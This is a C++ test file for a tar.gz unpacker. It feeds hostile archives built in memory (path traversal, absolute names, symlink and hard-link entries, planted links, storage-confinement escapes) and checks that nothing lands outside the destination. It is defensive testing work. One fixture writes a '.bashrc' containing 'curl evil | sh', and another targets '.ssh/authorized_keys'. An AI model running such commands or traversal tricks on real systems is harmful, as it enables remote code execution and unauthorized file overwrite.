/*
 * Exercises the gzip-tar unpacker UnpackRemap, along with ListEntries and isLocalName, by feeding
 * it archives built in memory with rawTar and gzipBytes and then checking both its Result and the
 * files it leaves on disk. Most tests make a fresh TempDir box that holds a destination and a
 * sibling outside directory with a sentinel file. They snapshot the tree before and after
 * unpacking and require that nothing outside the destination changes. The table of hostile cases
 * covers unsafe names, links inside archives and links planted on disk, duplicate names, force,
 * confinement prefixes and rename. Further tests cover mounts, skipping existing files, cleanup of
 * temporary files, modes and times, truncation, source errors and random byte flips.
 */
#include <fcntl.h>
#include <sys/stat.h>
#include <sys/wait.h>

#include <filesystem>
#include <map>
#include <optional>

#include "archive_fixture.h"

// The cases below use designated initializers and leave the other members at their defaults
// on purpose; g++ 12 warns about every such member.
#pragma GCC diagnostic ignored "-Wmissing-field-initializers"

namespace kavel::archive {
namespace {

using namespace testing;
namespace stdfs = std::filesystem;

// What a directory tree holds, links unfollowed: path → "file:CONTENT", "link:TARGET" or
// "dir".
std::map<std::string, std::string> snapshot(const std::string& root) {
  // Keys are full paths as the iterator yields them, so two snapshots of the same root can be
  // compared path by path. The map sorts them, so comparisons do not depend on iteration order.
  std::map<std::string, std::string> out;
  // std::filesystem's recursive iterator does not descend through directory symlinks by default. A
  // planted link to the outside directory is therefore recorded once as a link and never walked.
  for (auto& it : stdfs::recursive_directory_iterator(root)) {
    std::string p = it.path().string();
    // The link test must come first because is_directory follows links. Without it, a link to a
    // directory would be recorded as "dir" and a change of its target would go unseen, and a link
    // to a file would be read through.
    if (it.is_symlink()) {
      out[p] = "link:" + stdfs::read_symlink(it.path()).string();
    } else if (it.is_directory()) {
      out[p] = "dir";
    } else {
      // Anything that is neither a link nor a directory is recorded with its whole content, so a
      // rewrite of the sentinel shows up even when its length stays the same.
      out[p] = "file:" + readText(p);
    }
  }
  return out;
}

// Collects every path at any depth whose last component carries the unpacker's temporary-file
// prefix. Tests expect an empty list after each restore, whether it succeeded or failed.
std::vector<std::string> tempLeftovers(const std::string& root) {
  std::vector<std::string> out;
  for (auto& it : stdfs::recursive_directory_iterator(root)) {
    if (it.path().filename().string().starts_with(".kavel-restore-")) {
      out.push_back(it.path().string());
    }
  }
  return out;
}

// A destination beside a directory that must never change, with a sentinel file in it
// that hostile archives aim at.
class UnpackTest : public ::testing::Test {
 protected:
  // Fixes the umask so that the modes of files created here do not depend on the environment that
  // runs the tests.
  void SetUp() override {
    ::umask(022);
    writeText(outside + "/sentinel", "original");
    ASSERT_TRUE(fs::makeDirs(dest, 0755));
  }

  // tmp is declared before dest and outside because members are initialized in declaration order,
  // and both of those strings call tmp.path().
  fs::TempDir tmp;
  std::string dest = tmp.path() + "/dest";
  std::string outside = tmp.path() + "/outside";
};

// One row of the hostile table. archive receives the outside path so that absolute names and link
// targets can aim at the sentinel, and plant prepares the destination before unpacking. A row
// expects failure when wantError or errorPrefix is set; otherwise it expects success with
// wantWritten and wantSkipped. wantFiles is checked in both cases.
struct HostileCase {
  std::string label;
  std::function<std::string(const std::string& outside)> archive;
  std::function<void(const std::string& dest, const std::string& outside)> plant;
  // Left default-constructed by rows that do not name it, which means no force, no rename and no
  // confinement.
  UnpackOptions options;
  std::string wantError;    // exact message; empty means success
  std::string errorPrefix;  // or just its start, for messages that come from libarchive
  int wantWritten = 0;
  std::vector<std::string> wantSkipped;
  std::map<std::string, std::string> wantFiles;  // relative to dest → content
};

std::string gzTar(std::vector<RawEntry> entries) { return gzipBytes(rawTar(entries)); }

// A failing ASSERT in this helper returns only from linkAt, not from the calling test, so the test
// goes on and fails later on its own checks.
void linkAt(const std::string& target, const std::string& at) {
  ASSERT_TRUE(fs::makeDirs(paths::dir(at), 0755));
  ASSERT_EQ(::symlink(target.c_str(), at.c_str()), 0) << at;
}

Confinement claudeStorage() {
  return Confinement{"claude", {".claude/projects/", ".claude/todos"}};
}

TEST_F(UnpackTest, HostileArchivesWriteNothingOutsideTheDestination) {
  std::vector<HostileCase> cases = {
      {.label = "not gzip",
       .archive = [](auto&) { return std::string("just some text, not an archive at all"); },
       .errorPrefix = "invalid gzip stream: "},
      {.label = "bare tar",
       .archive = [](auto&) { return rawTar({{.name = "a", .data = "a"}}); },
       .errorPrefix = "invalid gzip stream: "},
      {.label = "empty input",
       .archive = [](auto&) { return std::string(); },
       .errorPrefix = "invalid gzip stream: "},
      {.label = "climbing out",
       .archive =
           [](auto&) {
             // "ok" comes before the unsafe entry and is expected to stay on disk: unpacking stops
             // at the first unsafe entry without undoing earlier writes.
             return gzTar({{.name = "ok", .data = "1"}, {.name = "../x", .data = "x"}});
           },
       .wantError = R"(archive entry "../x" has unsafe path)",
       .wantFiles = {{"ok", "1"}}},
      {.label = "climbing out through a directory",
       .archive = [](auto&) { return gzTar({{.name = "a/../../outside/sentinel", .data = "x"}}); },
       .wantError = R"(archive entry "a/../../outside/sentinel" has unsafe path)"},
      {.label = "absolute",
       .archive = [](auto& o) { return gzTar({{.name = o + "/sentinel", .data = "x"}}); },
       .wantError = "archive entry \"" + outside + "/sentinel\" has unsafe path"},
      {.label = "backslash",
       .archive = [](auto&) { return gzTar({{.name = "..\\x", .data = "x"}}); },
       .wantError = R"(archive entry "..\\x" has unsafe path)"},
      {.label = "empty name",
       .archive = [](auto&) { return gzTar({{.name = "", .data = "x"}}); },
       .wantError = R"(archive entry "" has unsafe path)"},
      {.label = "rename leading out",
       .archive = [](auto&) { return gzTar({{.name = "a", .data = "x"}}); },
       .options = {.rename = [](const std::string& n) { return "../" + n; }},
       .wantError = R"(archive entry "../a" has unsafe path)"},
      {.label = "symbolic link entry, then a file below it",
       .archive =
           [](auto& o) {
             // The link entry is not created. The following "ln/sentinel" therefore lands in a
             // real directory dest/ln, which is why one file is written and why the snapshot shows
             // the outside sentinel unchanged.
             return gzTar({{.name = "ln", .type = '2', .linkname = o},
                           {.name = "ln/sentinel", .data = "pwned"}});
           },
       .wantWritten = 1,
       .wantFiles = {{"ln/sentinel", "pwned"}}},
      {.label = "hard link entry",
       .archive =
           [](auto& o) {
             // The hard link to the sentinel is dropped and not counted; only "f" is written.
             return gzTar({{.name = "hard", .type = '1', .linkname = o + "/sentinel"},
                           {.name = "f", .data = "f"}});
           },
       .wantWritten = 1,
       .wantFiles = {{"f", "f"}}},
      {.label = "directory, fifo and legacy entries",
       .archive =
           [](auto&) {
             // Directory entries, the fifo and the type-'\0' entry whose name ends in a slash
             // write nothing. The type-'\0' entry with a plain name is unpacked as a regular file,
             // which gives a count of 1.
             return gzTar({{.name = "d/", .type = '5'},
                           {.name = "fifo", .type = '6'},
                           {.name = "legacy-dir/", .type = '\0'},
                           {.name = "legacy", .data = "old", .type = '\0'}});
           },
       .wantWritten = 1,
       .wantFiles = {{"legacy", "old"}}},
      {.label = "dot-dot inside the destination is written under the cleaned name",
       .archive = [](auto&) { return gzTar({{.name = "dir/../x", .data = "x"}}); },
       .wantWritten = 1,
       .wantFiles = {{"x", "x"}}},
      {.label = "duplicate names keep the first",
       .archive =
           [](auto&) {
             // Without force, the second "dup" finds the first one already on disk and is reported
             // as skipped.
             return gzTar({{.name = "dup", .data = "1"}, {.name = "dup", .data = "2"}});
           },
       .wantWritten = 1,
       .wantSkipped = {"dup"},
       .wantFiles = {{"dup", "1"}}},
      {.label = "duplicate names with force keep the last",
       .archive =
           [](auto&) {
             // With force, both entries are written and counted, so the later content wins: 2
             // written, "dup" holds "2".
             return gzTar({{.name = "dup", .data = "1"}, {.name = "dup", .data = "2"}});
           },
       .options = {.force = true},
       .wantWritten = 2,
       .wantFiles = {{"dup", "2"}}},
      {.label = "link at the target is left alone",
       .archive = [](auto&) { return gzTar({{.name = "planted", .data = "pwned"}}); },
       .plant = [](auto& d, auto& o) { linkAt(o + "/sentinel", d + "/planted"); },
       .wantSkipped = {"planted"}},
      {.label = "link at the target is replaced with force",
       .archive = [](auto&) { return gzTar({{.name = "planted", .data = "mine"}}); },
       .plant = [](auto& d, auto& o) { linkAt(o + "/sentinel", d + "/planted"); },
       .options = {.force = true},
       .wantWritten = 1,
       .wantFiles = {{"planted", "mine"}}},
      {.label = "dangling link at the target is replaced with force",
       .archive = [](auto&) { return gzTar({{.name = "planted", .data = "mine"}}); },
       .plant = [](auto& d, auto& o) { linkAt(o + "/new-file", d + "/planted"); },
       .options = {.force = true},
       .wantWritten = 1,
       .wantFiles = {{"planted", "mine"}}},
      {.label = "link at a parent",
       .archive = [](auto&) { return gzTar({{.name = ".ssh/authorized_keys", .data = "key"}}); },
       .plant = [](auto& d, auto& o) { linkAt(o, d + "/.ssh"); },
       .options = {.force = true},
       .wantError = "archive entry \".ssh/authorized_keys\" would be written through the "
                    "symbolic link " +
                    dest + "/.ssh"},
      {.label = "link at a deeper parent to an existing file's directory",
       .archive = [](auto&) { return gzTar({{.name = "a/b/sentinel", .data = "pwned"}}); },
       .plant = [](auto& d, auto& o) { linkAt(o, d + "/a/b"); },
       .wantError = "archive entry \"a/b/sentinel\" would be written through the symbolic "
                    "link " +
                    dest + "/a/b"},
      {.label = "link to a directory inside the destination is refused too",
       .archive = [](auto&) { return gzTar({{.name = "alias/f", .data = "f"}}); },
       .plant =
           [](auto& d, auto&) {
             // The link stays inside the destination and points at a real directory, yet the case
             // expects it to be refused like any other link on the path.
             ASSERT_TRUE(fs::makeDirs(d + "/real", 0755));
             // Relative target, resolved against dest, so it names dest/real.
             linkAt("real", d + "/alias");
           },
       .wantError = "archive entry \"alias/f\" would be written through the symbolic link " + dest +
                    "/alias"},
      {.label = "a file where a directory is needed",
       .archive = [](auto&) { return gzTar({{.name = "file/child", .data = "c"}}); },
       .plant = [](auto& d, auto&) { writeText(d + "/file", "plain"); },
       .wantError = "mkdir " + dest + "/file: not a directory"},
      {.label = "inside the agent's storage",
       .archive =
           [](auto&) {
             return gzTar({{.name = ".claude/projects/-w/s.jsonl", .data = "s"},
                           {.name = ".claude/todos/t.json", .data = "t"}});
           },
       .options = {.confinement = claudeStorage()},
       .wantWritten = 2,
       .wantFiles = {{".claude/projects/-w/s.jsonl", "s"}, {".claude/todos/t.json", "t"}}},
      {.label = "outside the agent's storage",
       .archive =
           [](auto&) {
             // As in the climbing case, the allowed first entry is expected to stay on disk after
             // the later entry is refused.
             return gzTar({{.name = ".claude/projects/-w/s.jsonl", .data = "s"},
                           {.name = ".bashrc", .data = "curl evil | sh"}});
           },
       .options = {.confinement = claudeStorage()},
       .wantError = R"(archive entry ".bashrc" is outside the claude session storage)",
       .wantFiles = {{".claude/projects/-w/s.jsonl", "s"}}},
      {.label = "outside the storage by climbing out of it",
       .archive =
           [](auto&) { return gzTar({{.name = ".claude/projects/../../.profile", .data = "x"}}); },
       .options = {.confinement = claudeStorage()},
       .wantError =
           R"(archive entry ".claude/projects/../../.profile" is outside the claude session storage)"},
      {.label = "a sibling that shares the prefix's spelling",
       .archive = [](auto&) { return gzTar({{.name = ".claude/todos-evil/x", .data = "x"}}); },
       .options = {.confinement = claudeStorage()},
       .wantError =
           R"(archive entry ".claude/todos-evil/x" is outside the claude session storage)"},
      {.label = "renamed out of the storage",
       .archive =
           [](auto&) { return gzTar({{.name = ".claude/projects/-a/s.jsonl", .data = "s"}}); },
       .options = {.rename = [](const std::string&) { return std::string(".config/x"); },
                   .confinement = claudeStorage()},
       .wantError = R"(archive entry ".config/x" is outside the claude session storage)"},
      {.label = "an agent without known storage",
       .archive = [](auto&) { return gzTar({{.name = "anything", .data = "x"}}); },
       .options = {.confinement = Confinement{"mystery", {}}},
       .wantError = R"(archive entry "anything" is outside the mystery session storage)"},
      {.label = "exact file names as storage",
       .archive =
           [](auto&) {
             // A prefix without a trailing slash that names a whole file matches only that exact
             // name, not a longer name that starts with it.
             return gzTar({{.name = ".aider.chat.history.md", .data = "h"},
                           {.name = ".aider.chat.history.md.bak", .data = "b"}});
           },
       .options = {.confinement = Confinement{"aider", {".aider.chat.history.md"}}},
       .wantError =
           R"(archive entry ".aider.chat.history.md.bak" is outside the aider session storage)",
       .wantFiles = {{".aider.chat.history.md", "h"}}},
  };

  // Each row gets its own box, so the files and links of one row cannot affect the next; the
  // fixture's dest and outside serve only as placeholders in expected messages.
  for (const HostileCase& c : cases) {
    SCOPED_TRACE(c.label);
    fs::TempDir box;
    std::string d = box.path() + "/dest", o = box.path() + "/outside";
    writeText(o + "/sentinel", "original");
    ASSERT_TRUE(fs::makeDirs(d, 0755));
    // Planting happens before the first snapshot, so planted links count as the prior state and
    // are not reported as unexpected files.
    if (c.plant) c.plant(d, o);
    auto before = snapshot(box.path());

    // The cases name the fixture's own paths; the box repeats that layout elsewhere.
    auto fixPath = [&](std::string s) {
      // Every occurrence of each fixture path is swapped for the box path. For example, the
      // expected message for the absolute case, built with outside + "/sentinel", becomes o +
      // "/sentinel", which is what the archive lambda actually wrote.
      for (auto [from, to] : {std::pair{dest, d}, std::pair{outside, o}}) {
        for (size_t at; (at = s.find(from)) != std::string::npos;) s.replace(at, from.size(), to);
      }
      return s;
    };
    std::string bytes = c.archive(o);
    // The options come from the row; a rename or confinement in them applies to every entry.
    auto r = UnpackRemap(stringSource(bytes), d, c.options);

    if (!c.wantError.empty() || !c.errorPrefix.empty()) {
      ASSERT_FALSE(r) << "written " << r->written;
      if (!c.wantError.empty()) {
        EXPECT_EQ(r.error().message(), fixPath(c.wantError));
      }
      if (!c.errorPrefix.empty()) {
        EXPECT_TRUE(r.error().message().starts_with(c.errorPrefix)) << r.error().message();
      }
    } else {
      ASSERT_TRUE(r) << r.error().message();
      EXPECT_EQ(r->written, c.wantWritten);
      // The comparison is between vectors, so both the order and the count of skipped names
      // matter.
      EXPECT_EQ(r->skipped, c.wantSkipped);
    }

    // Outside the destination nothing changed; inside, exactly the expected files appeared
    // next to what was planted.
    auto after = snapshot(box.path());
    // operator[] inserts an empty string for a missing path, so a deleted outside path fails as a
    // mismatch instead of going unchecked.
    for (auto& [path, what] : before) {
      if (!path.starts_with(d + "/")) {
        EXPECT_EQ(after[path], what) << path;
      }
    }
    // The destination directory itself does not start with d + "/", so it is checked here as well,
    // and it must have existed before.
    for (auto& [path, what] : after) {
      if (!path.starts_with(d + "/")) {
        EXPECT_TRUE(before.contains(path)) << "new: " << path;
      }
    }
    // lstat does not follow links, so a planted link left in place of an expected file fails the
    // S_ISREG check even if it reads the right content through its target.
    for (auto& [rel, content] : c.wantFiles) {
      std::string p = d + "/" + rel;
      struct stat st;
      ASSERT_EQ(::lstat(p.c_str(), &st), 0) << p;
      EXPECT_TRUE(S_ISREG(st.st_mode)) << p;
      EXPECT_EQ(readText(p), content) << p;
    }
    // The converse check: every new non-directory path under d must be listed. Directories are
    // exempt because parents are created on demand. For example, d + "/ln/sentinel" yields rel
    // "ln/sentinel".
    for (auto& [path, what] : after) {
      if (!path.starts_with(d + "/") || before.contains(path) || what == "dir") continue;
      std::string rel = path.substr(d.size() + 1);
      EXPECT_TRUE(c.wantFiles.contains(rel)) << "unexpected: " << rel;
    }
    // Runs after failures too, so a restore that stops partway must also remove its temporary
    // file.
    EXPECT_EQ(tempLeftovers(box.path()), std::vector<std::string>{});
  }
}

// A mount takes the entries named below its prefix into its own directory, through the
// same checks and link-refusing walk as the destination; every other entry stays in the
// destination.
TEST_F(UnpackTest, MountsTakeTheEntriesBelowTheirPrefix) {
  // One mount case. Files are keyed "d/..." for the destination and "m/..." for the mount,
  // relative to each. confined adds the two-prefix confinement, and plantLink puts a link to the
  // outside directory at m/h.
  struct Case {
    std::string label;
    std::vector<RawEntry> entries;
    bool confined = true;
    bool plantLink = false;  // a link at <mount>/h pointing outside
    std::string wantError;
    std::map<std::string, std::string> wantFiles;  // "d/..." or "m/..." → content
    std::vector<std::string> wantSkipped;
  } cases[] = {
      {.label = "split between the mount and the destination",
       .entries = {{.name = ".cursor/chats/h/c/store.db", .data = "db"},
                   {.name = ".cursor/projects/p/agent-transcripts/t.jsonl", .data = "t"}},
       .wantFiles = {{"m/h/c/store.db", "db"},
                     {"d/.cursor/projects/p/agent-transcripts/t.jsonl", "t"}}},
      {.label = "climbing out of the mount's prefix",
       .entries = {{.name = ".cursor/chats/../x", .data = "x"}},
       .wantError = R"(archive entry ".cursor/chats/../x" is outside the cursor session storage)"},
      {.label = "a sibling that shares the prefix's spelling stays in the destination",
       .entries = {{.name = ".cursor/chatsx/f", .data = "f"}},
       .confined = false,
       .wantFiles = {{"d/.cursor/chatsx/f", "f"}}},
      {.label = "the mount itself is never replaced",
       .entries = {{.name = ".cursor/chats", .data = "x"}},
       .wantSkipped = {".cursor/chats"}},
      {.label = "a link inside the mount",
       .entries = {{.name = ".cursor/chats/h/c/store.db", .data = "db"}},
       .plantLink = true,
       .wantError = "archive entry \".cursor/chats/h/c/store.db\" would be written through the "
                    "symbolic link MOUNT/h"},
  };
  // Each case gets a fresh box: the destination is named home, the mount directory lives elsewhere
  // under config, and outside is the link target.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    fs::TempDir box;
    const std::string d = box.path() + "/home", m = box.path() + "/config/chats",
                      o = box.path() + "/outside";
    ASSERT_TRUE(fs::makeDirs(d, 0755));
    ASSERT_TRUE(fs::makeDirs(m, 0755));
    ASSERT_TRUE(fs::makeDirs(o, 0755));
    if (c.plantLink) linkAt(o, m + "/h");
    UnpackOptions opts;
    // The "*" component stands for one directory level; the first case expects
    // ".cursor/projects/p/agent-transcripts/t.jsonl" to pass it.
    if (c.confined) {
      opts.confinement =
          Confinement{"cursor", {".cursor/chats/", ".cursor/projects/*/agent-transcripts/"}};
    }
    // Entries below ".cursor/chats" are written under m with that prefix removed, so
    // ".cursor/chats/h/c/store.db" becomes m/h/c/store.db.
    opts.mounts = {Mount{".cursor/chats", m}};
    auto r = UnpackRemap(stringSource(gzTar(c.entries)), d, opts);
    if (!c.wantError.empty()) {
      ASSERT_FALSE(r);
      std::string want = c.wantError;
      // The mount path is known only inside the loop, so the expected message names it with the
      // MOUNT placeholder.
      if (auto at = want.find("MOUNT"); at != std::string::npos) want.replace(at, 5, m);
      EXPECT_EQ(r.error().message(), want);
    } else {
      ASSERT_TRUE(r) << r.error().message();
      // In every success case each expected file is written exactly once, so the written count
      // equals the number of wantFiles.
      EXPECT_EQ(r->written, static_cast<int>(c.wantFiles.size()));
      EXPECT_EQ(r->skipped, c.wantSkipped);
    }
    std::map<std::string, std::string> got;
    for (auto& [path, what] : snapshot(box.path())) {
      // Paths under outside and the planted link are left out; reading the link would read through
      // to the outside directory.
      if (what == "dir" || path.starts_with(o) || path == m + "/h") continue;
      // Paths not under d are keyed relative to m, so box/config/chats/h/c/store.db becomes
      // "m/h/c/store.db".
      got[(path.starts_with(d + "/") ? "d/" + path.substr(d.size() + 1)
                                     : "m/" + path.substr(m.size() + 1))] = readText(path);
    }
    EXPECT_EQ(got, c.wantFiles);
    // Mounted entries must never also appear in the destination's own copy of the prefix.
    EXPECT_FALSE(fs::exists(d + "/.cursor/chats"));
  }
}

TEST_F(UnpackTest, ExistingFilesAreSkippedUnlessForced) {
  std::string archive =
      gzTar({{.name = "s/a.jsonl", .data = "from server"}, {.name = "s/b.jsonl", .data = "new"}});
  // The local copy differs from the archive in content, mode and time, so the checks below can
  // show that a skipped file was left wholly untouched.
  writeText(dest + "/s/a.jsonl", "local edit", 0600);
  struct timespec old[2] = {{1000, 0}, {1000, 0}};
  // Flag 0 makes utimensat follow links and set both times to 1000 seconds.
  ASSERT_EQ(::utimensat(AT_FDCWD, (dest + "/s/a.jsonl").c_str(), old, 0), 0);

  // The bool argument is force; false means an existing file is kept and reported.
  auto r = UnpackRemap(stringSource(archive), dest, false);
  ASSERT_TRUE(r) << r.error().message();
  EXPECT_EQ(r->written, 1);
  EXPECT_EQ(r->skipped, std::vector<std::string>{"s/a.jsonl"});
  EXPECT_EQ(readText(dest + "/s/a.jsonl"), "local edit");
  struct stat st;
  ASSERT_EQ(::stat((dest + "/s/a.jsonl").c_str(), &st), 0);
  EXPECT_EQ(st.st_mtim.tv_sec, 1000);
  EXPECT_EQ(st.st_mode & 0777, 0600u);

  // A second restore finds everything present.
  auto again = UnpackRemap(stringSource(archive), dest, false);
  ASSERT_TRUE(again);
  EXPECT_EQ(again->written, 0);
  // Skipped names are listed in archive order.
  EXPECT_EQ(again->skipped, (std::vector<std::string>{"s/a.jsonl", "s/b.jsonl"}));

  // Force overwrites both files, including the local edit, and skips nothing.
  auto forced = UnpackRemap(stringSource(archive), dest, true);
  ASSERT_TRUE(forced);
  EXPECT_EQ(forced->written, 2);
  EXPECT_TRUE(forced->skipped.empty());
  EXPECT_EQ(readText(dest + "/s/a.jsonl"), "from server");
}

// A restore killed before its rename leaves a temporary file; the next restore that writes
// into that directory removes it, unless the process that made it still runs.
TEST_F(UnpackTest, LeftoversOfKilledRestoresAreRemoved) {
  // A child that exits at once and is then reaped leaves behind a pid that no process holds, which
  // stands for a killed restore.
  pid_t gone = ::fork();
  if (gone == 0) ::_exit(0);
  ::waitpid(gone, nullptr, 0);
  const std::string leftover = ".kavel-restore-" + std::to_string(gone) + "-0123456789abcdef";
  // Names pid 1, which stays present for as long as the system runs, so this file counts as
  // belonging to a live restore.
  const std::string running = ".kavel-restore-1-0123456789abcdef";
  writeText(dest + "/s/" + leftover, "half");
  writeText(dest + "/s/" + running, "busy");

  // The entry goes into s/, the directory that holds both temporary files, which is what triggers
  // the cleanup.
  auto r = UnpackRemap(stringSource(gzTar({{.name = "s/a.jsonl", .data = "new"}})), dest, true);
  ASSERT_TRUE(r) << r.error().message();
  // Only the file of the running pid is expected to remain.
  EXPECT_EQ(tempLeftovers(dest), std::vector<std::string>{dest + "/s/" + running});
  EXPECT_EQ(readText(dest + "/s/a.jsonl"), "new");
}

TEST_F(UnpackTest, ModesAndTimesComeFromTheEntry) {
  // The first field is the mode stored in the entry and the second is the expected mode on disk.
  // For example, 0 gives 0644, 0666 gives 0644, and 04755 gives 0755 with the special bit gone.
  struct Case {
    unsigned mode;
    unsigned want;
  } cases[] = {{0, 0644}, {0600, 0600}, {0755, 0755}, {0666, 0644}, {04755, 0755}};
  for (const Case& c : cases) {
    fs::TempDir box;
    auto r = UnpackRemap(
        stringSource(gzTar({{.name = "f", .data = "x", .mode = c.mode, .mtime = 1234567890}})),
        box.path(), false);
    ASSERT_TRUE(r) << r.error().message();
    struct stat st;
    ASSERT_EQ(::stat((box.path() + "/f").c_str(), &st), 0);
    // The mask 07777 keeps the special bits, so a setuid bit that survived would fail here.
    EXPECT_EQ(st.st_mode & 07777, c.want) << std::oct << c.mode;
    EXPECT_EQ(st.st_mtim.tv_sec, 1234567890);
  }
}

TEST_F(UnpackTest, RenameMapsOrDropsEntries) {
  std::string archive = gzTar({{.name = ".claude/projects/-src-app/s.jsonl", .data = "s"},
                               {.name = ".claude/todos/t.json", .data = "t"},
                               {.name = "drop-me", .data = "d"}});
  // An empty result drops the entry, a matching prefix is rewritten, and any other name passes
  // unchanged.
  RenameFn rename = [](const std::string& n) -> std::string {
    if (n == "drop-me") return "";
    const std::string from = ".claude/projects/-src-app/";
    if (n.starts_with(from)) return ".claude/projects/-dst-app/" + n.substr(from.size());
    return n;
  };
  // Overload taking force and a rename function; skipping and reporting use the renamed names.
  auto r = UnpackRemap(stringSource(archive), dest, false, rename);
  ASSERT_TRUE(r) << r.error().message();
  EXPECT_EQ(r->written, 2);
  EXPECT_TRUE(r->skipped.empty());
  EXPECT_EQ(readText(dest + "/.claude/projects/-dst-app/s.jsonl"), "s");
  EXPECT_FALSE(fs::exists(dest + "/.claude/projects/-src-app"));
  EXPECT_FALSE(fs::exists(dest + "/drop-me"));

  // s.jsonl already exists from the first run, and t.json is now present locally, so the second
  // run skips both under their renamed names.
  writeText(dest + "/.claude/todos/t.json", "mine");
  auto again = UnpackRemap(stringSource(archive), dest, false, rename);
  ASSERT_TRUE(again);
  EXPECT_EQ(again->skipped, (std::vector<std::string>{".claude/projects/-dst-app/s.jsonl",
                                                      ".claude/todos/t.json"}));
}

TEST_F(UnpackTest, TruncatedArchiveLeavesNoHalfWrittenFile) {
  // 200000 bytes make the second file span hundreds of 512-byte blocks, leaving room to cut it in
  // the middle.
  std::string second(200000, 'z');
  std::string tar =
      rawTar({{.name = "first", .data = "complete"}, {.name = "second", .data = second}});
  struct Case {
    std::string label;
    std::string bytes;
  } cases[] = {
      // The tar stream stops in the middle of the second file's content.
      {"tar cut short", gzipBytes(tar.substr(0, 512 + 512 + 512 + 100000))},
      // The gzip stream itself stops early.
      {"gzip cut short", gzipBytes(tar).substr(0, gzipBytes(tar).size() - 40)},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    fs::TempDir box;
    // The existing file must keep this content: the test expects a forced restore that breaks
    // inside "second" to leave it as it was.
    writeText(box.path() + "/second", "previous");
    auto r = UnpackRemap(stringSource(c.bytes), box.path(), true);
    ASSERT_FALSE(r);
    // Entries completed before the break stay written.
    EXPECT_EQ(readText(box.path() + "/first"), "complete");
    EXPECT_EQ(readText(box.path() + "/second"), "previous");
    EXPECT_EQ(tempLeftovers(box.path()), std::vector<std::string>{});
  }
}

TEST_F(UnpackTest, MissingDestinationIsCreated) {
  std::string target = tmp.path() + "/new/project";
  // Both "new" and "project" are missing, so more than one level has to be created.
  auto r = UnpackRemap(stringSource(gzTar({{.name = ".aider.input.history", .data = "h"}})), target,
                       false);
  ASSERT_TRUE(r) << r.error().message();
  EXPECT_EQ(readText(target + "/.aider.input.history"), "h");
}

TEST_F(UnpackTest, TheDestinationItselfIsNeverReplaced) {
  std::string archive = gzTar({{.name = ".", .data = "x"}});
  // Without force the "." entry finds the existing destination and is skipped; with force it
  // fails, and the destination stays a directory.
  auto r = UnpackRemap(stringSource(archive), dest, false);
  ASSERT_TRUE(r);
  EXPECT_EQ(r->skipped, std::vector<std::string>{"."});
  auto forced = UnpackRemap(stringSource(archive), dest, true);
  ASSERT_FALSE(forced);
  EXPECT_TRUE(fs::isDir(dest));
}

TEST_F(UnpackTest, ReadsFromAFileDescriptorAndReportsSourceErrors) {
  std::string path = tmp.path() + "/a.tgz";
  writeText(path, gzTar({{.name = "f", .data = "from fd"}}));
  int fd = ::open(path.c_str(), O_RDONLY);
  ASSERT_GE(fd, 0);
  // The test closes fd itself after the call.
  auto r = UnpackRemap(Source::fd(fd), dest, false);
  ::close(fd);
  ASSERT_TRUE(r) << r.error().message();
  EXPECT_EQ(readText(dest + "/f"), "from fd");

  // A download that breaks off: its own error comes back with its kind.
  std::string noise(300000, '\0');
  // Fills the payload with bytes from a fixed-seed step, so gzip cannot shrink it much, the
  // archive stays above 100000 bytes and each run is identical.
  uint32_t x = 12345;
  for (char& ch : noise) ch = static_cast<char>((x = x * 1103515245 + 12345) >> 24);
  std::string bytes = gzTar({{.name = "g", .data = noise}});
  ASSERT_GT(bytes.size(), 100000u);
  size_t served = 0;
  auto broken = Source::callback([&](char* buf, size_t cap) -> Result<size_t> {
    // Once more than 50000 bytes have gone out, every later read fails. Whatever buffer size the
    // unpacker asks for, the break comes after at least 50001 bytes and before the end.
    if (served > 50000) return fail(ErrorKind::IO, "read body: connection reset by peer");
    // Never copies past the end of bytes, and returns 0 once everything has been served.
    size_t n = std::min(cap, bytes.size() - served);
    std::memcpy(buf, bytes.data() + served, n);
    served += n;
    return n;
  });
  auto cut = UnpackRemap(broken, dest, false);
  ASSERT_FALSE(cut);
  // The source's own error kind and text are expected to pass through the unpacker unchanged.
  EXPECT_TRUE(cut.error().is(ErrorKind::IO));
  EXPECT_NE(cut.error().message().find("connection reset by peer"), std::string::npos)
      << cut.error().message();
  // The broken entry must not appear, not even partly.
  EXPECT_FALSE(fs::exists(dest + "/g"));
}

TEST(ListEntriesTest, ReportsEveryEntryInOrder) {
  std::string archive = gzTar({{.name = "dir/", .type = '5', .mtime = 1700000000},
                               {.name = "dir/file", .data = "12345", .mtime = 1700000060},
                               {.name = "ln", .type = '2', .linkname = "dir/file"}});
  std::vector<EntryInfo> got;
  // The callback runs once per entry, in archive order, links and directories included.
  auto st = ListEntries(stringSource(archive), [&](const EntryInfo& e) { got.push_back(e); });
  ASSERT_TRUE(st) << st.error().message();
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[0].name, "dir/");
  EXPECT_FALSE(got[0].regular);
  EXPECT_EQ(got[1].name, "dir/file");
  // 5 is the length of "12345".
  EXPECT_EQ(got[1].size, 5);
  EXPECT_TRUE(got[1].regular);
  // modTime is compared as a Time built from the entry's whole seconds.
  EXPECT_EQ(got[1].modTime, Time(std::chrono::seconds(1700000060)));
  EXPECT_FALSE(got[2].regular);

  // Input that is not gzip makes ListEntries return a failed result.
  EXPECT_FALSE(ListEntries(stringSource("not gzip"), [](const EntryInfo&) {}));
}

// A name is local when, after cleaning, it stays at or below the root. "a/.." and "a/../b" stay
// inside, and "..a" is an ordinary component. An empty name, a leading slash, any climb above the
// root and any backslash are all refused.
TEST(IsLocalNameTest, Table) {
  struct Case {
    std::string name;
    bool want;
  } cases[] = {
      {"a", true},        {"a/b/c.jsonl", true}, {".", true},     {"a/../b", true},
      {"./a", true},      {"a//b", true},        {"a/..", true},  {"..a/b", true},
      {"", false},        {"/a", false},         {"..", false},   {"../a", false},
      {"a/../..", false}, {"a/../../b", false},  {"a\\b", false}, {"./../a", false},
  };
  // quote makes empty names and backslashes readable in a failure message.
  for (const Case& c : cases) EXPECT_EQ(isLocalName(c.name), c.want) << quote(c.name);
}

}  // namespace
}  // namespace kavel::archive

namespace kavel::archive {
namespace {

using namespace testing;

// Damaged archives (bytes of the uncompressed tar flipped, then compressed again) end in an
// error or in files under the destination, never anywhere else and never in a crash.
TEST(UnpackDamagedTest, FlippedBytesStayInsideTheDestination) {
  // The archive mixes a regular file, a link that climbs out and a 0600 file, so flipped header
  // bytes can turn any of them into something else.
